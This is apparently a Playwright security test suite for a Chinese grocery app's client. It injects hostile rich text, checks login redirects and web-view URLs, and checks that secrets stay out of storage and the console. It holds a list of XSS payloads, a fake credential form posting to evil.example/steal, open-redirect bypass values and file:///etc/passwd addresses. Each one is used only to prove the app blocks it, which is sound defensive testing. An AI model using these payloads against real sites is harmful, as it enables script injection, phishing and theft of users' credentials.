import type { BrowserContext, Locator, Page } from '@playwright/test';
import { expect, test } from './fixtures';
import { startDemoService, type DemoService } from './demoService';
import { alterAnswer, injectData } from './faults';
import {
  buyerApi,
  createBuyer,
  demo,
  expectTopPage,
  loginWithPassword,
  logInFromMyTab,
  operator,
  putInCartThroughApi,
  settled,
  topPage,
  trackPageErrors,
} from './support';

// Security probes of the client: hostile rich text from the service renders inert, a login's
// `redirect` and the web view never take the buyer outside the app, and neither the phone's
// storage nor the console ever holds the password or the login token in clear.

/** Every attempt to reach a foreign host, which no probe may cause. */
async function watchForeignHosts(context: BrowserContext): Promise<string[]> {
  // The caller gets this very array, and the route handler goes on pushing into it. Await the
  // function before the first navigation, or an early request could go unrecorded.
  const reached: string[] = [];
  // The optional group covers subdomains: a host such as localhost.evil.example matches, while
  // notevil.example does not, because the group has to end in a dot.
  await context.route(/^https?:\/\/([^/]*\.)?evil\.example(:\d+)?\//, (route) => {
    // Recorded before the abort, so a blocked attempt still counts as one.
    reached.push(route.request().url());
    return route.abort('blockedbyclient');
  });
  return reached;
}

/** Dialogs opened by script (alert, confirm, prompt) and pages opened beside the app. */
function watchScriptEffects(page: Page) {
  const dialogs: string[] = [];
  const popups: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    // Once a dialog has a listener, Playwright leaves closing it to that listener; an open dialog
    // would block the page and stall the test.
    void dialog.dismiss();
  });
  // The listener sits on the context, because a new tab or window is a page of its own and not an
  // event of the opener's document. The app's own page exists already and so is not reported.
  page.context().on('page', (opened) => popups.push(opened.url()));
  return { dialogs, popups };
}

/** Whether any of the hostile payloads ran: each one sets this flag to its own name. */
const pwned = (page: Page) => page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned);

/** Opens an address of the app as a fresh load (a hash change alone is not a new load). */
async function open(page: Page, address: string) {
  // Routes differ only after the #, so going straight from one to another would keep the running
  // document with its memory and its already fetched data. Passing through a blank page forces the
  // app to start again and ask the service anew.
  await page.goto('about:blank');
  await page.goto(address);
}

// ---------------------------------------------------------------- rich text

const BENIGN = '新鲜直达，产地直采';
/**
 * expectInert finds the link by this text and clicks it. It has to occur once in the payload,
 * since a click on a locator with two matches fails.
 */
const TRAP = '点我领取优惠';

/** Rich text of the kinds an attacker who controls a description would send. */
const HOSTILE_HTML = [
  `<p class="benign">${BENIGN}</p>`,
  '<script>window.__pwned = "script"</script>',
  '<img src="x-missing.png" onerror="window.__pwned = \'img onerror\'" alt="">',
  `<a class="trap" href="javascript:window.__pwned='link';alert('link')">${TRAP}</a>`,
  '<a href="JaVaScRiPt&colon;window.__pwned=\'entity link\'">实体编码链接</a>',
  '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">数据链接</a>',
  '<svg onload="window.__pwned=\'svg onload\'"><a xlink:href="javascript:window.__pwned=\'svg link\'"><text y="10">svg</text></a></svg>',
  '<iframe srcdoc="&lt;script&gt;parent.__pwned=\'srcdoc\'&lt;/script&gt;"></iframe>',
  '<object data="javascript:window.__pwned=\'object\'"></object><embed src="javascript:window.__pwned=\'embed\'">',
  '<details open ontoggle="window.__pwned=\'ontoggle\'"><summary>详情</summary></details>',
  '<input autofocus onfocus="window.__pwned=\'onfocus\'">',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'mxss\'"></style></mglyph></table></mtext></math>',
  '<style>.lk-frame, body { display: none !important }</style>',
  '<form action="https://evil.example/steal"><input name="passWord" placeholder="请输入登录密码"><button>重新登录</button></form>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css">',
  // A transparent cover over the whole screen: any tap anywhere would follow the link.
  '<a class="cover" href="https://evil.example/phish" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:2147483647;opacity:0.01;display:block">_</a>',
  // Blocks moved over the app's own buttons.
  '<div style="transform:translateY(-400px) scale(3);color:#c00">上移</div><div style="margin-top:-600px;position:relative;z-index:99">下压</div>',
].join('');

/** What survived in a rendered rich text that could run script, leave the app or cover it. */
function dangerousRemains(container: Locator) {
  // The callback runs inside the page, so it can use nothing from this module and returns plain
  // strings. An empty list means nothing was found; otherwise the entries name the offending
  // elements in the failure message.
  return container.evaluate((root) => {
    const found: string[] = [];
    const rootBox = root.getBoundingClientRect();
    // Descendants only: the container belongs to the app, and its own styling is not judged.
    for (const element of Array.from(root.querySelectorAll('*'))) {
      // SVG and MathML elements keep their lower-case tag names, so the name is raised before it
      // is compared with the upper-case list.
      const tag = element.tagName.toUpperCase();
      // Form controls count as well as active elements, because an injected form could ask for a
      // password. A plain link is not listed: it may stay as long as its attributes pass the
      // checks below.
      if (/^(SCRIPT|IFRAME|FRAME|OBJECT|EMBED|STYLE|FORM|INPUT|BUTTON|TEXTAREA|SELECT|META|BASE|LINK)$/.test(tag)) found.push(tag);
      for (const attribute of Array.from(element.attributes) as Attr[]) {
        const name = attribute.name.toLowerCase();
        if (name.startsWith('on')) found.push(`${tag} ${name}`);
        if (name === 'srcdoc') found.push(`${tag} srcdoc`);
        // The (^|:) part catches namespaced names too: xlink:href matches through ":href". Only
        // data:text is reported, so an inline data:image source passes. An ordinary https link is
        // not reported here either; the click in expectInert and the foreign-host record deal with
        // that.
        if (/(^|:)(href|src|action|formaction|data)$/.test(name) && /^\s*(javascript|vbscript|data:text)/i.test(attribute.value)) {
          found.push(`${tag} ${name}=${attribute.value.slice(0, 30)}`);
        }
      }
      // The computed style is what counts, so positioning is found whether it comes from an inline
      // style or from a style sheet.
      const style = getComputedStyle(element);
      if (style.position === 'fixed' || style.position === 'sticky') found.push(`${tag} position:${style.position}`);
      // Nothing drawn beyond the rich text's own box, where it could cover the app.
      const box = element.getBoundingClientRect();
      // Undrawn elements report a box of zeros and must be skipped: with the root at top 200,
      // their top of 0 would look like an overflow. One pixel of slack allows for fractional
      // layout. A block moved up to top -200 under that same root is reported, as -200 is less
      // than 199.
      if (box.width > 0 && (box.top < rootBox.top - 1 || box.left < rootBox.left - 1 || box.right > rootBox.right + 1)) {
        found.push(`${tag} drawn outside its box`);
      }
    }
    return found;
  });
}

/** Checks a rendered hostile rich text: benign text shown, nothing live left, the trap link dead. */
async function expectInert(page: Page, name: string, container: Locator, effects: ReturnType<typeof watchScriptEffects>, reached: string[]) {
  // Waiting for the benign text first proves that the rich text has been rendered. Without it, an
  // empty container would pass every check that follows.
  await expect(container.getByText(BENIGN)).toBeVisible();
  // Give an event handler or a late-loading element the moment it would need.
  await page.waitForTimeout(300);
  expect(await dangerousRemains(container)).toEqual([]);
  const before = page.url();
  const trap = container.getByText(TRAP);
  await expect(trap).toBeVisible();
  // Playwright clicks only when the element itself would receive the pointer at that point, so a
  // surviving cover over the link would make this step time out instead of passing unnoticed.
  await trap.click();
  await page.waitForTimeout(300);
  expect(page.url()).toBe(before);
  expect(await pwned(page)).toBeUndefined();
  // These lists run from the start of the test, so a second call in the same test also covers
  // whatever happened between the two.
  expect(effects.dialogs).toEqual([]);
  expect(effects.popups).toEqual([]);
  expect(reached).toEqual([]);
  // The app is still there to use.
  await expect(topPage(page)).toBeVisible();
  await page.screenshot({ path: test.info().outputPath(`rich-text-${name}.png`) });
}

test.describe('rich text from the service', () => {
  test('should render the product description and the shipping note inert and still show their text', async ({ page, request, context }) => {
    const errors = trackPageErrors(page);
    const reached = await watchForeignHosts(context);
    const effects = watchScriptEffects(page);
    const buyer = await createBuyer(request);
    // The login comes before any answer is altered, so it runs against the service's ordinary
    // data.
    await logInFromMyTab(page, buyer.mobile, buyer.password);

    // Only the content field is replaced. The spread keeps the rest of the envelope and product,
    // which the page needs to draw the name checked below. Both altered answers are in place
    // before the page loads.
    await alterAnswer(page, '/api/prod/info', (envelope) => ({ ...envelope, data: { ...(envelope.data as object), content: HOSTILE_HTML } }));
    await injectData(page, '/api/config/param/getShippingFee', HOSTILE_HTML);
    await open(page, '/#/pages/productDetail/productDetail?productId=1');
    await expectTopPage(page, '/pages/productDetail/productDetail');
    const detail = topPage(page);
    await expect(detail.locator('.product-detail__name')).toHaveText('有机菠菜');
    await expectInert(page, 'description', detail.locator('.product-detail__content'), effects, reached);

    await detail.getByRole('button', { name: '运费及服务说明' }).click();
    const note = page.locator('.product-detail__shipping-body');
    await expectInert(page, 'shipping-note', note, effects, reached);
    expect(errors).toEqual([]);
  });

  test('should render the agreement and the about text inert and still show their text', async ({ page, context }) => {
    const errors = trackPageErrors(page);
    const reached = await watchForeignHosts(context);
    const effects = watchScriptEffects(page);

    await injectData(page, '/api/config/param/agreement', { userAgreement: HOSTILE_HTML });
    await open(page, `/#/pages/agreement/agreement?title=${encodeURIComponent('用户协议')}`);
    await expectTopPage(page, '/pages/agreement/agreement');
    await expectInert(page, 'agreement', topPage(page).locator('.agreement__body'), effects, reached);

    // As with the product, one field is swapped and its neighbours stay, so the page is otherwise
    // drawn from the service's real answer.
    await alterAnswer(page, '/api/config/param/platformInformation', (envelope) => ({
      ...envelope,
      data: { ...(envelope.data as object), aboutUs: HOSTILE_HTML },
    }));
    await open(page, '/#/pages/about/about');
    await expectTopPage(page, '/pages/about/about');
    await expectInert(page, 'about', topPage(page).locator('.about__text'), effects, reached);
    expect(errors).toEqual([]);
  });
});

// ---------------------------------------------------------------- redirect after login

test.describe('the login page\'s redirect', () => {
  // Each value goes into the address exactly as written here, so the raw and encoded forms test
  // different decoding depths. Encoded twice, // becomes %252F%252F: one decoding yields %2F%2F,
  // which looks harmless, and only a second yields //. Browsers read a backslash in a web address
  // as a slash, so /\ behaves like //. The last value breaks off inside an escape, which makes
  // decodeURIComponent throw.
  const outside = [
    { name: 'another site', redirect: 'https://evil.example/' },
    { name: 'a scheme-relative address', redirect: '//evil.example/pages/index/index' },
    { name: 'a script address', redirect: 'javascript:window.__pwned="redirect"' },
    { name: 'another site, percent-encoded', redirect: encodeURIComponent('https://evil.example/') },
    { name: 'a scheme-relative address, encoded twice', redirect: encodeURIComponent(encodeURIComponent('//evil.example/')) },
    { name: 'a back-slashed address', redirect: encodeURIComponent('/\\evil.example/') },
    { name: 'a page path the app does not have', redirect: encodeURIComponent('/pages/admin/admin?x=1') },
    { name: 'a table page with a climb out of it', redirect: encodeURIComponent('/pages/index/index/../../../evil') },
    { name: 'an escape that does not decode', redirect: '%E0%A4%A' },
  ];

  test('should stay inside the app after a login whose redirect points outside the page table', async ({ page, context }) => {
    const errors = trackPageErrors(page);
    const reached = await watchForeignHosts(context);
    const effects = watchScriptEffects(page);
    for (const { name, redirect } of outside) {
      await test.step(name, async () => {
        await open(page, `/#/pages/login/login?redirect=${redirect}`);
        await loginWithPassword(page);
        // Without a usable target and with nothing to go back to, the login ends on the home tab.
        await expectTopPage(page, '/pages/index/index');
        await settled(page);
        // The address is read once, without retrying, so it is taken only after the page has
        // settled.
        const address = new URL(page.url());
        // Ties this test to an app served from localhost; under another host name it would fail
        // even with a correct redirect.
        expect(address.hostname).toBe('localhost');
        expect(address.hash).toMatch(/^#\/pages\/index\/index/);
        // Read inside the step, because the next case loads a new document in which the flag is
        // unset.
        expect(await pwned(page)).toBeUndefined();
      });
    }
    await test.step('a page of the table that is handed a foreign address', async () => {
      // The foreign address is encoded inside the target, and the target is encoded again as a
      // whole. Otherwise its own & would end the redirect parameter early and url would become a
      // parameter of the login page.
      const target = `/pages/webview/webview?title=x&url=${encodeURIComponent('https://evil.example/')}`;
      await open(page, `/#/pages/login/login?redirect=${encodeURIComponent(target)}`);
      await loginWithPassword(page);
      // The page is one of the app's, and it refuses the address it was given.
      await expectTopPage(page, '/pages/webview/webview');
      await expect(topPage(page).getByRole('alert')).toContainText('无法打开此页面');
      await expect(topPage(page).locator('iframe')).toHaveCount(0);
    });
    expect(reached).toEqual([]);
    expect(effects.dialogs).toEqual([]);
    expect(effects.popups).toEqual([]);
    expect(errors).toEqual([]);
  });
});

// ---------------------------------------------------------------- web view

test.describe('the web view', () => {
  test('should refuse every address outside the allowlist and load the hosted documents', async ({ page, context, baseURL }) => {
    const errors = trackPageErrors(page);
    const reached = await watchForeignHosts(context);
    const effects = watchScriptEffects(page);
    const own = new URL(baseURL!);
    const refused = [
      'https://evil.example/demo/agreement.html',
      'javascript:window.__pwned="webview"',
      'data:text/html,<script>parent.__pwned="data"</script>',
      'file:///etc/passwd',
      `blob:${own.origin}/0b5e7c1a-0000-4000-8000-000000000000`,
      `http://${own.hostname}.evil.example/demo/agreement.html`,
      `http://${own.hostname}@evil.example/demo/agreement.html`,
      `http://${own.host}@evil.example/demo/agreement.html`,
      '//evil.example/demo/agreement.html',
      `http://evil.example/?next=${own.origin}/demo/agreement.html`,
      `ftp://${own.host}/demo/agreement.html`,
      `http://${own.hostname}:1/demo/agreement.html`,
    ];
    const view = () => topPage(page).locator('.lk-web-view');

    for (const url of refused) {
      await test.step(url, async () => {
        await open(page, `/#/pages/webview/webview?title=${encodeURIComponent('服务协议')}&url=${encodeURIComponent(url)}`);
        await expectTopPage(page, '/pages/webview/webview');
        await expect(view().getByRole('alert')).toContainText('无法打开此页面');
        await expect(view().locator('iframe')).toHaveCount(0);
      });
    }
    await page.screenshot({ path: test.info().outputPath('web-view-refused.png') });

    // The operator's own hosted document still opens.
    await open(page, `/#/pages/webview/webview?title=${encodeURIComponent('服务协议')}&url=${encodeURIComponent(`${own.origin}/demo/agreement.html`)}`);
    await expect(view().locator('iframe')).toHaveAttribute('src', `${own.origin}/demo/agreement.html`);
    await expect.poll(() => page.frame({ url: `${own.origin}/demo/agreement.html` })?.title()).toContain('用户服务协议');
    await page.screenshot({ path: test.info().outputPath('web-view-agreement.png') });

    expect(await pwned(page)).toBeUndefined();
    expect(reached).toEqual([]);
    expect(effects.dialogs).toEqual([]);
    expect(effects.popups).toEqual([]);
    expect(errors).toEqual([]);
  });

  test('should open only the app\'s own documents from a deep link, each under its own title', async ({ page, request, baseURL }) => {
    const errors = trackPageErrors(page);
    // A picture the service stores, as any buyer can upload one.
    const upload = (await (await request.get('/api/upload/oss/getPostSignature')).json()).data;
    const key = `${upload.dir}cashier.png`;
    const stored = await request.post('/oss', {
      multipart: {
        key,
        OSSAccessKeyId: upload.OSSAccessKeyId,
        policy: upload.policy,
        signature: upload.signature,
        success_action_status: '200',
        file: { name: 'cashier.png', mimeType: 'image/png', buffer: Buffer.from('89504e470d0a1a0a0000000d49484452000000010000000108060000001f15c4890000000d4944415478da63f8cfc0f01f0005000201a5d5d1b80000000049454e44ae426082', 'hex') },
      },
    });
    expect(stored.status()).toBe(200);
    const posing = encodeURIComponent('官方收银台');
    const view = () => topPage(page).locator('.lk-web-view');

    for (const url of [`/oss/${key}`, `${baseURL}/oss/${key}`, '/demo/pay/PAY0001']) {
      await test.step(url, async () => {
        await open(page, `/#/pages/webview/webview?url=${encodeURIComponent(url)}&title=${posing}`);
        await expectTopPage(page, '/pages/webview/webview');
        await expect(view().getByRole('alert')).toContainText('无法打开此页面');
        await expect(view().locator('iframe')).toHaveCount(0);
        await expect(page.getByText('官方收银台')).toHaveCount(0);
        await expect(page).not.toHaveTitle(/官方收银台/);
      });
    }
    await page.screenshot({ path: test.info().outputPath('web-view-posing-upload.png') });

    // The agreement keeps its own title, whatever the link says.
    await open(page, `/#/pages/webview/webview?url=${encodeURIComponent('/demo/agreement.html')}&title=${posing}`);
    await expect(view().locator('iframe')).toHaveAttribute('src', /\/demo\/agreement\.html$/);
    await expect(topPage(page).getByRole('heading', { name: '服务协议' })).toBeVisible();
    await expect(page.getByText('官方收银台')).toHaveCount(0);
    expect(errors).toEqual([]);
  });

  test('should load the payment page only from an http(s) address', async ({ page, context }) => {
    const errors = trackPageErrors(page);
    const effects = watchScriptEffects(page);
    // The provider may live on any host; this one answers a page of its own.
    await context.route('https://pay-provider.example/**', (route) =>
      route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: '<!doctype html><title>收银台</title><p>收银台</p>' }),
    );
    const cases = [
      { payUrl: 'javascript:window.__pwned="pay"', loads: false },
      { payUrl: 'data:text/html,<script>parent.__pwned="pay data"</script>', loads: false },
      { payUrl: 'file:///etc/passwd', loads: false },
      { payUrl: 'https://pay-provider.example/cashier?no=P1', loads: true },
    ];
    for (const { payUrl, loads } of cases) {
      await test.step(payUrl, async () => {
        const payment = await injectData(page, '/api/pay/order', { payUrl, payNo: 'P1' });
        await open(page, '/#/pages/payOrder/payOrder?orderNoList=LK20260314000000000001&actualAmount=12.5');
        await expectTopPage(page, '/pages/payOrder/payOrder');
        await page.getByRole('button', { name: '支付宝' }).click();
        await expect.poll(() => payment.hits).toBe(1);
        const view = topPage(page).locator('.lk-web-view');
        if (loads) {
          await expect(view.locator('iframe')).toHaveAttribute('src', payUrl);
          await expect(page.frameLocator('.lk-web-view iframe').getByText('收银台')).toBeVisible();
        } else {
          await expect(view.getByRole('alert')).toContainText('无法打开此页面');
          await expect(view.locator('iframe')).toHaveCount(0);
        }
        await payment.lift();
      });
    }
    expect(await pwned(page)).toBeUndefined();
    expect(effects.dialogs).toEqual([]);
    expect(errors).toEqual([]);
  });
});

// ---------------------------------------------------------------- storage and console

/** Every text the page can read back from its own storage, IndexedDB values included. */
function readAllStorage(page: Page) {
  return page.evaluate(async () => {
    const texts: string[] = [];
    const keys: { extractable: boolean; type: string }[] = [];
    for (const store of [localStorage, sessionStorage]) {
      for (let i = 0; i < store.length; i++) {
        const key = store.key(i)!;
        texts.push(`${key}=${store.getItem(key)}`);
      }
    }
    // The same bytes are read three ways, since a secret is found only under the right encoding.
    // The bytes 61 00 62 00 give "ab" as UTF-16, but as UTF-8 the letters are separated by null
    // characters and a search for "ab" misses them.
    const bytesAsText = (bytes: Uint8Array) => [new TextDecoder('utf-8').decode(bytes), new TextDecoder('utf-16le').decode(bytes), Array.from(bytes, (b) => String.fromCharCode(b)).join('')];
    const flatten = (value: unknown): string[] => {
      // Has to precede the general object branch: a CryptoKey has no enumerable properties of its
      // own, so it would vanish there without a trace. Only two plain properties are noted, as its
      // key material is not readable here.
      if (value instanceof CryptoKey) {
        keys.push({ extractable: value.extractable, type: value.type });
        return [];
      }
      if (value instanceof ArrayBuffer) return bytesAsText(new Uint8Array(value));
      // A view may cover just part of its buffer, so its offset and length are carried over.
      if (ArrayBuffer.isView(value)) return bytesAsText(new Uint8Array(value.buffer, value.byteOffset, value.byteLength));
      // Property names are collected along with values, so a secret used as a key inside a record
      // is found as well.
      if (value && typeof value === 'object') return Object.entries(value).flatMap(([key, inner]) => [key, ...flatten(inner)]);
      return [String(value)];
    };
    for (const info of await indexedDB.databases()) {
      const db = await new Promise<IDBDatabase>((resolve, reject) => {
        // Opened without a version number, an existing database keeps its current version and no
        // upgrade runs.
        const opening = indexedDB.open(info.name!);
        opening.onsuccess = () => resolve(opening.result);
        opening.onerror = () => reject(opening.error);
      });
      for (const name of Array.from(db.objectStoreNames)) {
        const store = db.transaction(name, 'readonly').objectStore(name);
        // Both requests are issued in the same turn, while the transaction is still active, and
        // get their handlers before either result can arrive.
        const [storedKeys, values] = await Promise.all(
          [store.getAllKeys(), store.getAll()].map(
            (asking) => new Promise<unknown[]>((resolve, reject) => {
              asking.onsuccess = () => resolve(asking.result as unknown[]);
              asking.onerror = () => reject(asking.error);
            }),
          ),
        );
        texts.push(`${info.name}/${name}`, ...storedKeys.map(String), ...values.flatMap(flatten));
      }
      // A connection left open could block a later upgrade or deletion of the database by the app.
      db.close();
    }
    for (const name of await caches.keys()) {
      const cache = await caches.open(name);
      for (const request of await cache.keys()) {
        texts.push(request.url);
        // Bodies are read only for cached service answers; for other entries the address alone is
        // kept.
        if (new URL(request.url).pathname.startsWith('/api/')) texts.push(await (await cache.match(request))!.text());
      }
    }
    return { texts, keys };
  });
}

/** Collects every console message of the page with its arguments written out in full. */
function collectConsole(page: Page): string[] {
  const lines: string[] = [];
  page.on('console', (message) => {
    lines.push(message.text());
    for (const arg of message.args()) {
      // The argument lives in the page and is serialised there, without the listener waiting for
      // it, so its line may arrive after later messages. A navigation can destroy the argument
      // first; that rejection is swallowed to keep it from failing the test.
      arg
        .evaluate((value) => {
          // JSON.stringify turns an Error into {}, because its message and stack are not
          // enumerable, so they are written out by hand.
          if (value instanceof Error) return `${value.name}: ${value.message}\n${value.stack ?? ''}`;
          try {
            // Throws on circular structures and BigInt values, which then fall back to String.
            return JSON.stringify(value);
          } catch {
            return String(value);
          }
        })
        .then(
          (text) => lines.push(String(text)),
          () => undefined,
        );
    }
  });
  return lines;
}

test.describe('secrets on the phone', () => {
  test('should keep the password and the token out of storage and the console through login, quick login, purchase calls and a forced logout', async ({ page, context, request }) => {
    const errors = trackPageErrors(page);
    const consoleLines = collectConsole(page);
    const buyer = await createBuyer(request);
    const sentUrls: string[] = [];
    page.on('request', (req) => sentUrls.push(req.url()));

    // A phone with a fingerprint set up, so the password is saved for the quick login.
    const cdp = await context.newCDPSession(page);
    await cdp.send('WebAuthn.enable');
    // The internal transport makes it a built-in authenticator, and isUserVerified makes each
    // verification succeed with nobody touching a sensor. WebAuthn must be enabled on the session
    // first.
    await cdp.send('WebAuthn.addVirtualAuthenticator', {
      options: { protocol: 'ctap2', transport: 'internal', hasResidentKey: true, hasUserVerification: true, isUserVerified: true },
    });

    await logInFromMyTab(page, buyer.mobile, buyer.password);
    await topPage(page).getByText('系统设置').click();
    await expectTopPage(page, '/pages/settings/settings');
    await topPage(page).getByRole('switch', { name: '指纹登录' }).click();
    await expect(page.getByText('已开启指纹登录功能')).toBeVisible();
    // The token is read as plain JSON from the user entry of localStorage. The storage searches
    // below therefore look for the password, while the token is looked for in the console and in
    // request addresses.
    const token: string = await page.evaluate(() => JSON.parse(localStorage.getItem('user') ?? '{}').userInfo?.token ?? '');
    // An empty token would also spoil the search at the end, since every text contains the empty
    // string.
    expect(token).not.toBe('');

    // The saved password really is there, sealed: the quick login finds it.
    const stored = await readAllStorage(page);
    // Finding the mobile number shows that the reader reaches the app's data, which gives the
    // absence of the password on the next line its meaning.
    expect(stored.texts.join('\n')).toContain(buyer.mobile);
    expect(stored.texts.join('\n')).not.toContain(buyer.password);
    // Needed because every() is true for an empty list: with no key stored, the next check would
    // pass without testing anything.
    expect(stored.keys.length).toBeGreaterThan(0);
    // A non-extractable key can be used by the page's scripts, but its raw bytes cannot be
    // exported.
    expect(stored.keys.every((key) => !key.extractable)).toBe(true);

    // Calls of a purchase: the product, the cart with a line in it, the orders.
    await putInCartThroughApi(await buyerApi(page, request), 1, '500g 装', 2);
    await open(page, '/#/pages/productDetail/productDetail?productId=1');
    await expect(topPage(page).locator('.product-detail__name')).toHaveText('有机菠菜');
    await open(page, '/#/pages/cart/cart');
    await expect(topPage(page).getByText('有机菠菜')).toBeVisible();
    await settled(page);
    await open(page, '/#/pages/orders/orders');
    await expectTopPage(page, '/pages/orders/orders');
    await settled(page);

    // The service ends the login; the next call logs the buyer out.
    await operator(request, 'users/revokeTokens', { mobile: buyer.mobile });
    await open(page, '/#/pages/orders/orders');
    await expectTopPage(page, '/pages/login/login');
    // Reaching the login page is not enough; the ended login's token must be gone from storage
    // too.
    expect(await page.evaluate(() => JSON.parse(localStorage.getItem('user') ?? '{}').userInfo?.token ?? '')).toBe('');

    // A quick login with the fingerprint reads the sealed password back.
    const login = topPage(page);
    await login.getByRole('checkbox').click();
    await login.getByRole('button', { name: '指纹登录' }).click();
    await expect(page.getByText('登录成功')).toBeVisible();
    const second: string = await page.evaluate(() => JSON.parse(localStorage.getItem('user') ?? '{}').userInfo?.token ?? '');
    expect(second).not.toBe('');

    const after = await readAllStorage(page);
    expect(after.texts.join('\n')).not.toContain(buyer.password);
    // Let the last console arguments be written out.
    await page.waitForTimeout(200);
    const logged = consoleLines.join('\n');
    // Both tokens are searched for, the revoked one and the one from the quick login.
    for (const secret of [buyer.password, token, second]) {
      expect(logged, 'the console holds a secret').not.toContain(secret);
      // Addresses are searched in raw and percent-encoded form, because a character such as +
      // would appear as %2B in a query.
      expect(sentUrls.filter((url) => url.includes(secret) || url.includes(encodeURIComponent(secret)))).toEqual([]);
    }
    expect(errors).toEqual([]);
  });
});

// ---------------------------------------------------------------- guessing passwords

test.describe('guessing passwords', () => {
  // A service of its own at the service's default limits: the worker's service has raised ones.
  let own: DemoService;
  test.beforeAll(async () => {
    own = await startDemoService({ operatorToken: process.env.E2E_OPERATOR_TOKEN ?? '', demoPassword: demo.password });
  });
  test.afterAll(async () => {
    // If the start in beforeAll fails, own is still undefined when this runs, and the optional
    // call keeps a second error from hiding the first.
    await own?.stop();
  });

  test('should show the lock after five wrong passwords and refuse the right one until it ends', async ({ page }) => {
    // A full address is needed here, since a relative one would lead to the worker's service and
    // its raised limits.
    await open(page, `${own.baseURL}/#/pages/login/login`);
    const form = topPage(page);
    await form.getByPlaceholder('请输入手机号码').fill(demo.buyerMobile);
    await form.getByRole('checkbox').click();
    const tryPassword = async (password: string) => {
      await form.getByPlaceholder('请输入登录密码').fill(password);
      // The wait is set up before the tap; started afterwards, it could miss a quick answer and
      // hang until the timeout.
      const answered = page.waitForResponse((res) => new URL(res.url()).pathname === '/api/login');
      await form.getByRole('button', { name: '确认' }).click();
      return (await (await answered).json()).msg as string;
    };
    // The attempts with i from 0 to 3 get the ordinary refusal. The fifth, wrong-4-pass, is itself
    // answered with the lock, so the limit takes effect on that attempt and not on the one after
    // it.
    for (let i = 0; i < 4; i += 1) {
      expect(await tryPassword(`wrong-${i}-pass`)).toBe('账号或密码错误');
      // The repeat-tap guard lets one tap through per second.
      await page.waitForTimeout(1100);
    }
    expect(await tryPassword('wrong-4-pass')).toBe('登录失败次数过多，请 15 分钟后再试');
    await expect(page.getByText('登录失败次数过多，请 15 分钟后再试')).toBeVisible();
    await page.waitForTimeout(1100);
    // The right password gets the same answer as a wrong one, so during the lock the reply does
    // not reveal that the guess was correct.
    expect(await tryPassword(demo.password)).toBe('登录失败次数过多，请 15 分钟后再试');
    await expect(page.getByText('登录失败次数过多，请 15 分钟后再试')).toBeVisible();
    await expectTopPage(page, '/pages/login/login');
  });
});
